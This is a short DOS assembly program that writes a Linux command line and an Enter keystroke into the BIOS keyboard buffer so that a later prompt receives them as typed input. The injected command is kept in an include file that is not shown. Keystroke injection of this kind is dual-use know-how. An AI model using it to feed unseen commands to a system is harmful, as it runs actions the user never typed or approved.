; Stores a LINUX command line and Enter in the keyboard buffer through the
; BIOS (INT 16h function 05h, one key in CX a call), and ends.
        org 100h
        mov si, forged_line
.next:  cmp si, forged_end
        jae .done
        lodsw
        mov cx, ax
        mov ah, 05h
        int 16h
        jmp .next
.done:  mov ax, 4C00h
        int 21h
%include "forged_line.inc"
